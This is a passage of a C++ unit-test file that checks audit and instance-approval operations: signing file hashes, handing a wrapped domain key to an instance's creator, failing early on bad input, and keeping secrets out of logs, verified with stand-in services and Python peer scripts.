// The audit decisions of OpTask on a real engine thread over an encrypted temporary database,
// against the three stand-ins, each test over a domain created through the operation itself (so
// its key is wrapped by the user's own transit key). What is sent is checked independently:
// every "approveSign" verifies with the Python peer over the file hash against the domain's
// public key, and "encryptedDomainPriKey" opens with the peer's key for the creator id followed
// by the domain code and holds the key that the secrets stand-in unwraps (hvac). The core log
// holds neither key, its transit ciphertext, the value sent, nor the access token.

#include <QCryptographicHash>
#include <QFile>
#include <QProcess>
#include <chrono>
#include <string>
#include <vector>

#include "core/audit/AuditFileList.h"
#include "core/ops/AuditDecisions_p.h"
#include "core/ops/OperationRecords.h"
#include "core/sdk/SdkRecords.h"
#include "tessel/fixed_labels.h"
#include "tests/common/QtPrint.h"
#include "tests/core/ops/OperationFixture.h"

namespace vesta::test {
namespace {

const QString kInstancePath = QStringLiteral("/api/instance/approve");
const QString kApplyPath = QStringLiteral("/api/instanceApply/approve");
const QString kAudit = QStringLiteral("A-audit");
const QString kInstance = QStringLiteral("I-audit");

// The interpreter has to be one that can import what the helper scripts need; the variable lets a
// build name its own.
QString Python() {
    return qEnvironmentVariable("COFFREL_PYTHON", QStringLiteral("/usr/bin/python3"));
}
// Plain concatenation: `path` has to begin with a slash, and the variable has to be set, or the
// result is a path from the root of the file system.
QString Source(const char* path) {
    return qEnvironmentVariable("COFFREL_SOURCE_DIR") + QString::fromLatin1(path);
}

// Runs a Python helper; its exit code (-1: not run) and trimmed standard output.
std::pair<int, QString> RunPython(const QString& script, const QStringList& args) {
    QProcess process;
    process.start(Python(), QStringList{script} + args);
    // waitForFinished returns false both for a process that never started and for one still
    // running after 60 seconds. A crash passes it and is caught by exitStatus.
    if (!process.waitForFinished(60000) || process.exitStatus() != QProcess::NormalExit) {
        return {-1, {}};
    }
    // Trimming drops the line break that ends the output, so the text can be passed on as an
    // argument, as OpenedFor does with the user key.
    return {process.exitCode(), QString::fromUtf8(process.readAllStandardOutput()).trimmed()};
}

QString Sha256Hex(const QByteArray& bytes) {
    return QString::fromLatin1(QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex());
}

// Text that does not parse, or is not an array, gives an empty array, so a mistake in a literal
// shows up as a failed comparison.
QJsonArray Array(const char* text) {
    return QJsonDocument::fromJson(QByteArray(text)).array();
}

// Adds to the operation fixture one created domain and helpers that seed, read and decide one
// instance and one audit. Both have fixed codes, kInstance and kAudit, so seeding again inside a
// loop replaces the row of the previous case instead of adding another.
class AuditOpsTest : public OperationFixture {
protected:
    // The template arguments match what the tests read from outcome.texts: the instance code alone
    // for an instance decision, the audit code and then the file code for an audit decision.
    void ConnectOutcomes() override {
        QObject::connect(task_, &OpTask::DomainCreated, &receiver_,
                         Record<QString>("DomainCreated"));
        QObject::connect(task_, &OpTask::DomainCreateFailed, &receiver_,
                         RecordFailure<>("DomainCreateFailed"));
        QObject::connect(task_, &OpTask::AuditInstanceRequestSuccess, &receiver_,
                         Record<QString>("AuditInstanceRequestSuccess"));
        QObject::connect(task_, &OpTask::AuditInstanceRequestFailed, &receiver_,
                         RecordFailure<QString>("AuditInstanceRequestFailed"));
        QObject::connect(task_, &OpTask::AuditRequestSuccess, &receiver_,
                         Record<QString, QString>("AuditRequestSuccess"));
        QObject::connect(task_, &OpTask::AuditRequestFailed, &receiver_,
                         RecordFailure<QString, QString>("AuditRequestFailed"));
    }

    void SetUp() override {
        OperationFixture::SetUp();
        // A failed ASSERT in the base SetUp returns from that call only, so it has to be checked
        // here before the fixture is used.
        ASSERT_FALSE(HasFatalFailure());
        DomainInfo info;
        info.domain_code = QStringLiteral("TMP_D1700000000042");
        info.name = QStringLiteral("audited");
        info.pay_type = 1;
        const OperationOutcome created = Run([&](OpTask* t) { t->CreateDomain(info, 1); });
        ASSERT_EQ(created.signal, "DomainCreated") << created.notice.DefaultText().toStdString();
        // The code is taken from the outcome, not from `info`, and the domain row is looked up by
        // it.
        domain_code_ = created.texts.value(0);
        const auto domain = db::ReadDomainByCode(Db(), domain_code_, nullptr);
        ASSERT_TRUE(domain);
        wrapped_key_ = QString::fromStdString(domain->private_key);
        public_key_ = QString::fromStdString(domain->public_key);
        // Collects the values that must stay out of the core log. PrivateKey and several instance
        // tests add theirs.
        secrets_ << wrapped_key_;
        // The secrets service's decryption of this user's keys goes to this path.
        for (const QJsonValue& entry : Secrets().requests()) {
            const QString path = entry.toObject().value(QStringLiteral("path")).toString();
            // The path ends in a key name that the test does not know, so it is taken from the
            // encrypt request of the creation: /v1/transit/encrypt/NAME becomes
            // /v1/transit/decrypt/NAME.
            if (path.startsWith(QStringLiteral("/v1/transit/encrypt/"))) {
                decrypt_path_ =
                    QString(path).replace(QStringLiteral("/encrypt/"), QStringLiteral("/decrypt/"));
            }
        }
        ASSERT_FALSE(decrypt_path_.isEmpty());
        ASSERT_TRUE(Secrets().clearRequests());
        ASSERT_TRUE(Service().clearRequests());
    }

    // The domain's private key as the secrets stand-in unwraps it (hvac), independent of ours.
    QString PrivateKey() {
        const auto [code, out] =
            RunPython(Source("/tests/core/ops/domain_key_check.py"),
                      {standins_->Secrets().url().toString(), user_->access_token, wrapped_key_});
        // EXPECT, since ASSERT cannot be used in a function that returns a value. After a failure
        // the key is an empty string.
        EXPECT_EQ(code, 0);
        const QString key =
            QJsonDocument::fromJson(out.toUtf8()).object().value("private_key").toString();
        secrets_ << key;
        return key;
    }

    // Nothing clears this count after SetUp, so it grows through a test, and loops compare it with
    // a value taken before the decision.
    int Decryptions() { return static_cast<int>(Secrets().requests(decrypt_path_).size()); }

    // A key handed over in an approval (`encrypted`, Base64) as the independent peer opens it with
    // the key of `creator` followed by the domain code; empty when it cannot.
    QByteArray OpenedFor(const QString& creator, const QString& encrypted) {
        // The peer runs twice: this call derives the user key from the creator id and the domain
        // code joined together, the second one decrypts the message file with it.
        const auto [key_code, user_key] =
            RunPython(Source("/tests/tessel/ecc_message_peer.py"),
                      {QStringLiteral("user-key"), creator + domain_code_});
        EXPECT_EQ(key_code, 0);
        const QString in = dir_.filePath(QStringLiteral("key.msg"));
        const QString out = dir_.filePath(QStringLiteral("key.plain"));
        // Tests that loop call this repeatedly with the same file names; without the removal, the
        // result of an earlier call could be read as the result of this one.
        QFile::remove(out);
        QFile message(in);
        EXPECT_TRUE(message.open(QIODevice::WriteOnly | QIODevice::Truncate));
        message.write(QByteArray::fromBase64(encrypted.toLatin1()));
        // Closing writes out the buffered bytes before the peer process reads the file.
        message.close();
        const auto [open_code, ignored] =
            RunPython(Source("/tests/tessel/ecc_message_peer.py"),
                      {QStringLiteral("decrypt"), user_key, QStringLiteral("2"), in, out,
                       QString::fromLatin1(tessel::labels::message_label),
                       QString::fromLatin1(tessel::labels::derivation_key_label)});
        QFile opened(out);
        // A key that does not open the message is an ordinary answer, not a test failure: one test
        // calls this with the wrong creator on purpose and compares the result.
        if (open_code != 0 || !opened.open(QIODevice::ReadOnly)) {
            return {};
        }
        return opened.readAll();
    }

    // An instance row of this domain awaiting review, here and at the service.
    void SeedInstance(const QString& creator) {
        db::Instance row;
        row.instance_code = kInstance.toStdString();
        row.domain_code = domain_code_.toStdString();
        // Stored exactly as given, with any blanks or invisible characters, because several tests
        // depend on how the creator id begins or ends.
        row.creator = creator.toStdString();
        row.name = "instance";
        // 0 is undecided. The tests expect 1 after an approval and 2 after a rejection, so an
        // unchanged 0 shows that a failed decision wrote nothing.
        row.status = 0;
        row.sync_status = db::kSyncConfirmed;
        // A failed ASSERT here ends this helper, not the calling test, so a seeding failure may be
        // followed by further failures in the test.
        ASSERT_TRUE(SaveInstance(Db(), row, nullptr));
        ASSERT_EQ(
            Service()
                .control("POST", QStringLiteral("/__control/records"),
                         QJsonObject{
                             {QStringLiteral("collection"), QStringLiteral("instances")},
                             {QStringLiteral("upsert"),
                              QJsonArray{QJsonObject{{QStringLiteral("instanceCode"), kInstance},
                                                     {QStringLiteral("domainCode"), domain_code_},
                                                     {QStringLiteral("status"), 0}}}}})
                .status,
            200);
    }
    // Reads the database anew on each call, so a test sees the state after the operation and not a
    // copy from before it.
    std::optional<db::Instance> InstanceRow() {
        return ReadInstanceByCode(Db(), kInstance, nullptr);
    }

    // An audit row of this domain with `files` (stored form), and with `remote` the apply at the
    // service with one "fileList" entry per file code (without, the background sync has nothing
    // of it to bring).
    void SeedAudit(unsigned int apply_type, const QJsonArray& files, const char* text = nullptr,
                   bool remote = true) {
        db::Audit row;
        row.apply_code = kAudit.toStdString();
        row.apply_type = apply_type;
        row.domain_code = domain_code_.toStdString();
        row.instance_code = kInstance.toStdString();
        // Both start at 0. A successful decision sets status to 1 or 2 and sync_status to 2, so a
        // sync_status still at 0 shows that the row was not marked as decided.
        row.status = 0;
        row.sync_status = 0;
        // `text` wins over `files`, so a case can store something that is no file list at all,
        // such as "not json".
        row.file_paths = text != nullptr ? std::string(text) : audit::SerializeAuditFileList(files);
        ASSERT_TRUE(SaveAudit(Db(), row, nullptr));
        if (!remote) {
            return;
        }
        // The service's list carries the file codes alone; names, hashes and the master flag are
        // only in the local row.
        QJsonArray remote_files;
        for (const QJsonValue& file : files) {
            remote_files.append(
                QJsonObject{{QStringLiteral("fileCode"), audit::AuditFileCode(file)}});
        }
        ASSERT_EQ(Service()
                      .control("POST", QStringLiteral("/__control/records"),
                               QJsonObject{
                                   {QStringLiteral("collection"), QStringLiteral("applies")},
                                   {QStringLiteral("upsert"),
                                    QJsonArray{QJsonObject{
                                        {QStringLiteral("applyCode"), kAudit},
                                        {QStringLiteral("domainCode"), domain_code_},
                                        {QStringLiteral("applyType"), static_cast<int>(apply_type)},
                                        {QStringLiteral("fileList"), remote_files}}}}})
                      .status,
                  200);
    }
    std::optional<db::Audit> AuditRow() {
        return audit_decisions::ReadAuditRecord(Db(), kAudit, nullptr);
    }
    // Three whitelist files, F1 the master; hashes of their names.
    static QJsonArray ThreeFiles() {
        QJsonArray files;
        // Each hash is the SHA-256 of the file code's text, so a test can work out what a
        // signature has to cover from the code alone: for F2 it is Sha256Hex("F2").
        for (const char* code : {"F1", "F2", "F3"}) {
            // code[1] is the digit, so F1 alone gets is_master 1. The "old" reject_reason is there
            // to be removed: tests check that an approval, or a rejection without a reason, leaves
            // none behind.
            files.append(QJsonObject{{QStringLiteral("file_code"), QString::fromLatin1(code)},
                                     {QStringLiteral("file_name"), QString::fromLatin1(code)},
                                     {QStringLiteral("file_hash"), Sha256Hex(code)},
                                     {QStringLiteral("is_master"), code[1] == '1' ? 1 : 0},
                                     {QStringLiteral("status"), 0},
                                     {QStringLiteral("reject_reason"), QStringLiteral("old")}});
        }
        return files;
    }

    // The files of `files` (stored form) as a request dialog shows them.
    static QList<ShownAuditFile> Shown(const QJsonArray& files) {
        // Copies code, hash and name untrimmed and in this order. All three are strings, so
        // swapping two of them would still compile.
        QList<ShownAuditFile> shown;
        for (const QJsonValue& file : files) {
            const QJsonObject object = file.toObject();
            shown.append({object.value("file_code").toString(),
                          object.value("file_hash").toString(),
                          object.value("file_name").toString()});
        }
        return shown;
    }
    // The stored request's files, as a dialog opened now shows them.
    QList<ShownAuditFile> ShownNow() {
        const auto row = AuditRow();
        // Without a row the list is empty, which an approval treats as nothing having been shown.
        return row ? Shown(audit::ParseAuditFileList(row->file_paths)) : QList<ShownAuditFile>{};
    }
    // The stored instance, as a dialog opened now shows it.
    ShownInstance InstanceShownNow() {
        // This is the row of kInstance whatever code the test then decides on, so the "unknown
        // instance" case still passes in what was shown for I-audit.
        const auto row = InstanceRow();
        return row ? ShownInstance{QString::fromStdString(row->creator),
                                   QString::fromStdString(row->domain_code)}
                   : ShownInstance{};
    }

    // A decision taken on what a dialog opened now shows.
    OperationOutcome Decide(const QString& audit, const QString& file, bool approved,
                            const QString& reason = {}) {
        // Reads the stored files right before deciding, so what is shown and what is stored agree.
        // Tests about a change in between pass their own list to the other overload.
        return Decide(audit, file, approved, reason, ShownNow());
    }
    OperationOutcome Decide(const QString& audit, const QString& file, bool approved,
                            const QString& reason, const QList<ShownAuditFile>& shown) {
        // 21 is the operation id that the outcome has to carry back; instance decisions use 20, so
        // the two cannot be confused.
        return Run([&](OpTask* t) { t->AuditRequest(audit, file, approved, reason, shown, 21); });
    }
    OperationOutcome DecideInstance(const QString& code, bool approved) {
        return DecideInstance(code, approved, InstanceShownNow());
    }
    OperationOutcome DecideInstance(const QString& code, bool approved,
                                    const ShownInstance& shown) {
        return Run([&](OpTask* t) { t->AuditInstanceRequest(code, approved, shown, 20); });
    }

    // The secrets stand-in answers the next decryption with `plaintext`.
    void ScriptPlaintext(const QByteArray& plaintext) {
        // Transit hands out the plaintext as Base64 in data.plaintext, so the bytes are encoded
        // here to reach the core as given. The entry serves one decryption; if none comes it stays
        // in place until the script is cleared.
        ASSERT_TRUE(Secrets().script(QJsonObject{
            {QStringLiteral("path"), decrypt_path_},
            {QStringLiteral("times"), 1},
            {QStringLiteral("reply"),
             QJsonObject{
                 {QStringLiteral("status"), 200},
                 {QStringLiteral("json"),
                  QJsonObject{{QStringLiteral("data"),
                               QJsonObject{{QStringLiteral("plaintext"),
                                            QString::fromLatin1(plaintext.toBase64())}}}}}}}}));
    }
    // The service refuses the n-th next call of `path` (resultCode 500).
    void RefuseCall(const QString& path, int n) {
        // Entries are used up in order, one per call. The first n - 1 carry no envelope and leave
        // their calls to the normal answer, then one refuses: with n = 2 the first file is
        // accepted and the second gets resultCode 500.
        for (int i = 1; i < n; ++i) {
            ASSERT_TRUE(Service().script(
                QJsonObject{{QStringLiteral("path"), path}, {QStringLiteral("times"), 1}}));
        }
        ASSERT_TRUE(Service().script(
            QJsonObject{{QStringLiteral("path"), path},
                        {QStringLiteral("times"), 1},
                        {QStringLiteral("envelope"),
                         QJsonObject{{QStringLiteral("resultCode"), 500},
                                     {QStringLiteral("resultDesc"), QStringLiteral("refused")}}}}));
    }

    QString domain_code_;
    // The private key as the domain row holds it, a transit ciphertext. Tests that change the row
    // write this value back.
    QString wrapped_key_;
    // The peer verifies the approval signatures against this key, which comes from the domain row
    // and not from the request under test.
    QString public_key_;
    QString decrypt_path_;
};

TEST_F(AuditOpsTest, ApprovingAnInstanceHandsTheKeyToItsCreator) {
    // Plain spaces surround both the creator here and the code passed below. The request and the
    // outcome have to carry "I-audit", and the key has to open for "u-bob".
    SeedInstance(QStringLiteral(" u-bob "));
    const OperationOutcome outcome = DecideInstance(QStringLiteral("  I-audit "), true);
    ASSERT_EQ(outcome.signal, "AuditInstanceRequestSuccess")
        << outcome.notice.DefaultText().toStdString();
    EXPECT_EQ(outcome.operation_id, 20u);
    EXPECT_EQ(outcome.texts, QStringList{kInstance});
    EXPECT_EQ(Decryptions(), 1);
    ASSERT_TRUE(InstanceRow());
    EXPECT_EQ(InstanceRow()->status, 1u);

    const QJsonArray sent = SentBodies(kInstancePath);
    ASSERT_EQ(sent.size(), 1);
    const QJsonObject body = sent.at(0).toObject();
    // QJsonObject returns its keys sorted, so the expected names are in alphabetical order.
    // Comparing the whole list also fails on any extra field in the request.
    EXPECT_EQ(body.keys(), (QStringList{"encryptedDomainPriKey", "instanceCode", "isApproved"}));
    EXPECT_EQ(body.value("instanceCode"), kInstance);
    EXPECT_EQ(body.value("isApproved"), 1);
    const QString encrypted = body.value("encryptedDomainPriKey").toString();
    secrets_ << encrypted;

    // Opened by the independent peer with the key of "u-bob" followed by the domain code.
    EXPECT_EQ(OpenedFor(QStringLiteral("u-bob"), encrypted),
              QByteArray::fromHex(PrivateKey().toLatin1()));
}

TEST_F(AuditOpsTest, RejectingAnInstanceSendsTheDecisionAlone) {
    SeedInstance(QStringLiteral("u-bob"));
    // Even without a domain key: rejecting reads no domain.
    ASSERT_TRUE(Db()->Execute("UPDATE domain SET private_key = ''"));
    const OperationOutcome outcome = DecideInstance(kInstance, false);
    ASSERT_EQ(outcome.signal, "AuditInstanceRequestSuccess")
        << outcome.notice.DefaultText().toStdString();
    // Compares the complete bodies: exactly one request, with isApproved 2 for a rejection and no
    // key field.
    EXPECT_EQ(SentBodies(kInstancePath),
              QJsonArray{JsonObject(R"({"instanceCode":"I-audit","isApproved":2})")});
    EXPECT_EQ(Secrets().requests().size(), 0);
    EXPECT_EQ(InstanceRow()->status, 2u);
}

TEST_F(AuditOpsTest, InstanceFailuresEndBeforeAnyRequest) {
    struct Case {
        const char* name;
        const char* creator;
        const char* change;  // SQL run before the decision; null: none
        // The secrets service then answers with text that is not a hexadecimal key, so this
        // failure comes after the decryption but still before any request to the service.
        bool non_hex_plaintext;
        QString code;
        Notification::NotificationCode expected;
    };
    const std::vector<Case> cases = {
        {"blank code", "u-bob", nullptr, false, QStringLiteral("  "),
         Notification::kAuditInstanceRequestEmptyInstanceCode},
        {"unknown instance", "u-bob", nullptr, false, QStringLiteral("I-none"),
         Notification::kInstanceNotFound},
        {"no key", "u-bob", "UPDATE domain SET private_key = ' '", false, kInstance,
         Notification::kAuditInstanceRequestEmptyDomainPrivateKey},
        {"not a transit ciphertext", "u-bob", "UPDATE domain SET private_key = 'abcdef'", false,
         kInstance, Notification::kAuditInstanceRequestInvalidDomainPrivateKey},
        {"no creator", "  ", nullptr, false, kInstance,
         Notification::kAuditInstanceRequestMissingDomainCreator},
        {"plaintext not hexadecimal", "u-bob", nullptr, true, kInstance,
         Notification::kAuditInstanceRequestEncryptDomainPriKeyFailed},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Seeds again for each case, because the creator differs between them and the row has to
        // be undecided at the start.
        SeedInstance(QString::fromLatin1(c.creator));
        if (c.change != nullptr) {
            ASSERT_TRUE(Db()->Execute(c.change));
        }
        if (c.non_hex_plaintext) {
            ScriptPlaintext("not hexadecimal");
        }
        // All cases approve. A rejection reads no domain, so the cases about the key would succeed
        // instead of failing.
        const OperationOutcome outcome = DecideInstance(c.code, true);
        EXPECT_EQ(outcome.signal, "AuditInstanceRequestFailed");
        EXPECT_EQ(outcome.notice.Code(), c.expected) << outcome.notice.DefaultText().toStdString();
        // The outcome names the code trimmed, so the blank code comes back as an empty string.
        EXPECT_EQ(outcome.texts, QStringList{c.code.trimmed()});
        EXPECT_TRUE(SentBodies(kInstancePath).isEmpty());
        EXPECT_EQ(InstanceRow()->status, 0u);
        // Failures found before the service is asked are reported to the caller but not logged,
        // unlike a refusal by the service.
        EXPECT_TRUE(Failures().empty());
        // Seeding replaces the instance row but not the domain row, so the real wrapped key has to
        // be put back for the next case.
        ASSERT_TRUE(
            Db()->Execute("UPDATE domain SET private_key = '" + wrapped_key_.toStdString() + "'"));
    }
}

TEST_F(AuditOpsTest, ARefusedInstanceDecisionIsLoggedOnceAndChangesNothing) {
    SeedInstance(QStringLiteral("u-bob"));
    // Refuses the first call. The decision below is a rejection, so no key or decryption is
    // involved and the refusal is the only thing that can go wrong.
    RefuseCall(kInstancePath, 1);
    const OperationOutcome outcome = DecideInstance(kInstance, false);
    EXPECT_EQ(outcome.signal, "AuditInstanceRequestFailed");
    EXPECT_EQ(outcome.notice.Code(), Notification::kFailedResultCode);
    // The row is written only after the service has accepted, so a refusal leaves it undecided.
    EXPECT_EQ(InstanceRow()->status, 0u);
    const auto failures = Failures();
    ASSERT_EQ(failures.size(), 1u);
    EXPECT_EQ(failures[0].Field("operation").toString(), "AuditInstanceRequest");
    EXPECT_EQ(failures[0].Field("instance_code").toString(), kInstance);
}

TEST_F(AuditOpsTest, ABatchIsSignedOnceAndSentFileAfterFile) {
    // An audit of type 1 is decided as a whole, one of type 2 file by file. Here the caller names
    // F2, and still F1, F2 and F3 are sent, in the order in which they are stored.
    SeedAudit(1, ThreeFiles());
    // Every answer waits: a request sent before the previous answer would arrive too early.
    ASSERT_TRUE(Service().script(QJsonObject{{QStringLiteral("path"), kApplyPath},
                                             {QStringLiteral("times"), -1},
                                             {QStringLiteral("delay"), 0.4}}));
    const OperationOutcome outcome =
        Decide(QStringLiteral(" A-audit "), QStringLiteral(" F2 "), true);
    ASSERT_EQ(outcome.signal, "AuditRequestSuccess") << outcome.notice.DefaultText().toStdString();
    EXPECT_EQ(outcome.operation_id, 21u);
    EXPECT_EQ(outcome.texts, (QStringList{kAudit, "F2"}));
    // The key is unwrapped once and serves all three signatures.
    EXPECT_EQ(Decryptions(), 1);

    const QJsonArray requests = Service().requests(kApplyPath);
    ASSERT_EQ(requests.size(), 3);
    const auto row = AuditRow();
    ASSERT_TRUE(row);
    const QJsonArray stored = audit::ParseAuditFileList(row->file_paths);
    double previous = 0;
    for (int i = 0; i < 3; ++i) {
        SCOPED_TRACE(i);
        const QJsonObject entry = requests.at(i).toObject();
        const QJsonObject body = entry.value("json").toObject();
        const QString code = QStringLiteral("F%1").arg(i + 1);
        EXPECT_EQ(body.keys(), (QStringList{"applyCode", "approveSign", "fileCode", "isApproved"}));
        EXPECT_EQ(body.value("applyCode"), kAudit);
        EXPECT_EQ(body.value("fileCode"), code);
        EXPECT_EQ(body.value("isApproved"), 1);
        const QString signature = body.value("approveSign").toString();
        // The hash is worked out from the file code, not taken from the row or the request, so a
        // signature over another file's hash would fail here.
        const auto [verified, ignored] = RunPython(
            Source("/tests/tessel/ecc_message_peer.py"),
            {QStringLiteral("verify-approve"), public_key_, Sha256Hex(code.toLatin1()), signature});
        EXPECT_EQ(verified, 0);
        const double arrived = entry.value("time").toDouble();
        if (i > 0) {
            // Each answer is held back for 0.4 seconds, so a request that waits for the previous
            // answer arrives at least that much later. 0.35 leaves some room for timing; requests
            // sent together would arrive almost at once.
            EXPECT_GE(arrived - previous, 0.35);
        }
        previous = arrived;
        const QJsonObject file = stored.at(i).toObject();
        EXPECT_EQ(file.value("status"), 1);
        EXPECT_EQ(file.value("is_approved"), 1);
        // The row has to keep the very signature that was sent, not one made again.
        EXPECT_EQ(file.value("approve_sign").toString(), signature);
        EXPECT_FALSE(file.contains("reject_reason"));
    }
    EXPECT_EQ(row->status, 1u);
    EXPECT_EQ(row->sync_status, 2u);
}

TEST_F(AuditOpsTest, ABatchStopsAtAFailedRequestAndLeavesTheRow) {
    SeedAudit(1, ThreeFiles());
    // Kept to show that not even F1, which the service accepted, is written: the row changes only
    // once the whole batch has gone through.
    const std::string before = AuditRow()->file_paths;
    RefuseCall(kApplyPath, 2);
    const OperationOutcome outcome = Decide(kAudit, QStringLiteral("F3"), true);
    EXPECT_EQ(outcome.signal, "AuditRequestFailed");
    EXPECT_EQ(outcome.notice.Code(), Notification::kFailedResultCode);
    EXPECT_EQ(outcome.texts, (QStringList{kAudit, "F3"}));
    // F1 is accepted, F2 is refused and F3, the file that the caller named, is not sent any more.
    EXPECT_EQ(Service().requests(kApplyPath).size(), 2);
    EXPECT_EQ(AuditRow()->file_paths, before);
    EXPECT_EQ(AuditRow()->sync_status, 0u);
    const auto failures = Failures();
    ASSERT_EQ(failures.size(), 1u);
    EXPECT_EQ(failures[0].Field("operation").toString(), "AuditRequest(file)");
    EXPECT_EQ(failures[0].Field("audit_code").toString(), kAudit);
    // A batch failure is logged with the audit code alone. The decision on a single export file
    // logs the file code as well.
    EXPECT_FALSE(failures[0].Field("file_code").isValid());
}

TEST_F(AuditOpsTest, RejectingABatchWithoutReasonClearsEveryFile) {
    QJsonArray files = ThreeFiles();
    // One file starts with a signature, so the check after the decision can show that a rejection
    // removes it.
    QJsonObject signed_file = files.at(1).toObject();
    signed_file.insert("approve_sign", "00");
    files.replace(1, signed_file);
    SeedAudit(1, files);
    // A reason of blanks counts as none: no rejectReason is sent, and the "old" reason that the
    // files were seeded with is removed rather than kept.
    const OperationOutcome outcome =
        Decide(kAudit, QStringLiteral("F1"), false, QStringLiteral("  "));
    ASSERT_EQ(outcome.signal, "AuditRequestSuccess") << outcome.notice.DefaultText().toStdString();
    // A rejection carries no signature, so the secrets service must not be asked at all.
    EXPECT_EQ(Secrets().requests().size(), 0);
    const QJsonArray sent = SentBodies(kApplyPath);
    ASSERT_EQ(sent.size(), 3);
    for (const QJsonValue& body : sent) {
        EXPECT_EQ(body.toObject().keys(), (QStringList{"applyCode", "fileCode", "isApproved"}));
        EXPECT_EQ(body.toObject().value("isApproved"), 2);
    }
    const auto row = AuditRow();
    for (const QJsonValue& value : audit::ParseAuditFileList(row->file_paths)) {
        const QJsonObject file = value.toObject();
        EXPECT_EQ(file.value("status"), 2);
        EXPECT_EQ(file.value("is_approved"), 2);
        EXPECT_FALSE(file.contains("reject_reason"));
        EXPECT_FALSE(file.contains("approve_sign"));
        // The decision touches its own fields and leaves the descriptive ones in place.
        EXPECT_TRUE(file.contains("file_name"));
    }
    EXPECT_EQ(row->status, 2u);
}

TEST_F(AuditOpsTest, RequestFailuresEndBeforeAnyRequest) {
    const QJsonArray three = ThreeFiles();
    QJsonArray without_code = three;
    // Replaces F3 with an entry that has a name and a hash but no code. The caller names F1, so
    // the failure shows that the codes of the whole batch are checked.
    without_code.replace(2, QJsonObject{{"file_name", "x"}, {"file_hash", "aa"}});
    QJsonArray without_hash = three;
    QJsonObject unhashed = three.at(1).toObject();
    // A hash of a single blank has to count as missing.
    unhashed.insert("file_hash", " ");
    without_hash.replace(1, unhashed);
    struct Case {
        const char* name;
        unsigned int apply_type;
        QJsonArray files;
        const char* text;    // stored list text instead of `files`; null: `files`
        const char* change;  // SQL run before the decision; null: none
        QString audit;
        QString file;
        bool approved;
        QString reason;
        // The decryption then returns text that is no hexadecimal key, so the failure happens
        // while signing.
        bool bad_plaintext;
        Notification::NotificationCode expected;
    };
    const QString f1 = QStringLiteral("F1");
    // 501 characters, one more than the 500 that the export test below sends with success. In
    // UTF-8 each of them takes three bytes, so a limit counted in bytes would already refuse those
    // 500.
    const QString long_reason(501, QChar(0x4e2d));
    // A batch fails when any of its files lacks a hash, although the caller names F1. The matching
    // export case has to name F2 itself, since only the file decided counts there.
    const std::vector<Case> cases = {
        {"blank audit code",
         1,
         three,
         nullptr,
         nullptr,
         QStringLiteral(" "),
         f1,
         true,
         {},
         false,
         Notification::kAuditRequestEmptyAuditCode},
        {"blank file code",
         1,
         three,
         nullptr,
         nullptr,
         kAudit,
         QStringLiteral(" "),
         true,
         {},
         false,
         Notification::kAuditRequestEmptyFileCode},
        {"reason too long when approving", 2, three, nullptr, nullptr, kAudit, f1, true,
         long_reason, false, Notification::kTextTooLong},
        {"no row",
         1,
         three,
         nullptr,
         nullptr,
         QStringLiteral("A-none"),
         f1,
         true,
         {},
         false,
         Notification::kAuditNotFound},
        {"batch list not an array",
         1,
         {},
         "{\"file_code\":\"F1\"}",
         nullptr,
         kAudit,
         f1,
         true,
         {},
         false,
         Notification::kInvalidAuditFilePaths},
        {"batch list empty",
         1,
         {},
         "[]",
         nullptr,
         kAudit,
         f1,
         false,
         {},
         false,
         Notification::kAuditFileNotFound},
        {"stored file without code",
         1,
         without_code,
         nullptr,
         nullptr,
         kAudit,
         f1,
         false,
         {},
         false,
         Notification::kAuditRequestEmptyFileCode},
        {"caller file not in batch",
         1,
         three,
         nullptr,
         nullptr,
         kAudit,
         QStringLiteral("F9"),
         false,
         {},
         false,
         Notification::kAuditFileNotFound},
        {"batch file without hash",
         1,
         without_hash,
         nullptr,
         nullptr,
         kAudit,
         f1,
         true,
         {},
         false,
         Notification::kAuditRequestMissingFileHash},
        {"no domain key",
         1,
         three,
         nullptr,
         "UPDATE domain SET private_key = ''",
         kAudit,
         f1,
         true,
         {},
         false,
         Notification::kAuditRequestEmptyDomainPrivateKey},
        {"not a transit ciphertext",
         1,
         three,
         nullptr,
         "UPDATE domain SET private_key = 'x'",
         kAudit,
         f1,
         true,
         {},
         false,
         Notification::kAuditRequestInvalidDomainPrivateKey},
        {"signing fails",
         1,
         three,
         nullptr,
         nullptr,
         kAudit,
         f1,
         true,
         {},
         true,
         Notification::kAuditRequestSignApprovalFailed},
        {"export file not in list",
         2,
         three,
         nullptr,
         nullptr,
         kAudit,
         QStringLiteral("F9"),
         true,
         {},
         false,
         Notification::kAuditFileNotFound},
        {"export list not an array",
         2,
         {},
         "not json",
         nullptr,
         kAudit,
         f1,
         false,
         {},
         false,
         Notification::kInvalidAuditFilePaths},
        {"export file without hash",
         2,
         without_hash,
         nullptr,
         nullptr,
         kAudit,
         QStringLiteral("F2"),
         true,
         {},
         false,
         Notification::kAuditRequestMissingFileHash},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // The apply is not put at the service, so the background sync has nothing that could
        // replace the deliberately unusual lists before they are compared again.
        SeedAudit(c.apply_type, c.files, c.text, false);
        const std::string before = AuditRow()->file_paths;
        if (c.change != nullptr) {
            ASSERT_TRUE(Db()->Execute(c.change));
        }
        if (c.bad_plaintext) {
            ScriptPlaintext("zz");
        }
        // The count adds up over the cases, so only the difference to this value says whether the
        // decision asked for the key.
        const int decryptions = Decryptions();
        // Shown as seeded: every failure here comes before the comparison, or finds them alike.
        const OperationOutcome outcome =
            Decide(c.audit, c.file, c.approved, c.reason, Shown(three));
        EXPECT_EQ(outcome.signal, "AuditRequestFailed");
        EXPECT_EQ(outcome.notice.Code(), c.expected) << outcome.notice.DefaultText().toStdString();
        EXPECT_EQ(outcome.texts, (QStringList{c.audit.trimmed(), c.file.trimmed()}));
        EXPECT_TRUE(Service().requests(kApplyPath).isEmpty());
        // Only the signing case may ask for the key. The other failures have to be found before
        // that, from the arguments and the stored rows.
        if (!c.bad_plaintext) {
            EXPECT_EQ(Decryptions(), decryptions);
        }
        EXPECT_EQ(AuditRow()->file_paths, before);
        EXPECT_TRUE(Failures().empty());
        // The domain row is shared by the cases, so one that damaged the key has to be followed by
        // this.
        ASSERT_TRUE(
            Db()->Execute("UPDATE domain SET private_key = '" + wrapped_key_.toStdString() + "'"));
        // A scripted plaintext that was not used up would otherwise answer the decryption of a
        // later case.
        ASSERT_TRUE(Secrets().clearScript());
    }
}

TEST_F(AuditOpsTest, AnExportFileDecisionIsWrittenIntoItsFile) {
